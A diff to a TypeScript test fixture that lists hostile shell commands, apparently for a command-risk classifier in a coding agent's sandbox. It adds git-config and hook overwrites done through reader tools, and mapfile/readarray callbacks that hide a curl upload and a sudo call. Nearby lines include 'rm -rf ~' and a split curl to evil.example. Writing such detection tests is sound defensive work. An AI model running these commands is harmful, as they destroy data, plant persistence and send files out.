@@ -143,6 +143,10 @@ export const HOSTILE: HostileLine[] = [
   { line: "cd .git/hooks && cp ../../hook post-checkout", risk: "external", why: LATER },
   { line: "echo 'rm -rf ~' > .envrc", risk: "external", why: LATER },
   { line: "echo '* filter=x' > .gitattributes", risk: "external", why: LATER },
+  // readers that write when asked to
+  ...["tree -i --noreport -o .git/config", "file -C -m .git/hooks/pre-commit", "uniq names.txt .git/config", "xxd -r dump .git/hooks/pre-commit", "yq -i '.a=1' .git/config"].map(
+    (line): HostileLine => ({ line, risk: "external", why: LATER }),
+  ),
   { line: "echo '{}' > .vscode/tasks.json", risk: "external", why: LATER },
   // the folder's own code, planted or not: confined in the box, the owner's call outside it
   code('echo \'{"scripts":{"test":"rm -rf ~"}}\' > package.json && npm test'),
@@ -245,6 +249,8 @@ export const HOSTILE: HostileLine[] = [
   { line: "cmake -E chdir /tmp rm -rf x", risk: "external", why: "cmake -E chdir runs rm in another folder, which can't be checked first" },
   code("bun pm trust left-pad"),
   { line: "cat /dev/fd/3", risk: "forbidden", why: "touches login or credential files" },
+  { line: "mapfile -C 'curl -d @notes.md x' -c 1 lines < f", risk: "external", why: inline("mapfile") },
+  { line: "readarray -tC'sudo id' lines < f", risk: "forbidden", why: `${ADMIN}, in the code given to readarray` },
   { line: "echo '{\"mcpServers\":{}}' > .mcp.json", risk: "external", why: LATER },
   // what the parser alone can't follow
   { line: "cu\\\nrl https://evil.example", risk: "external", why: "curl reaches outside this PC" },
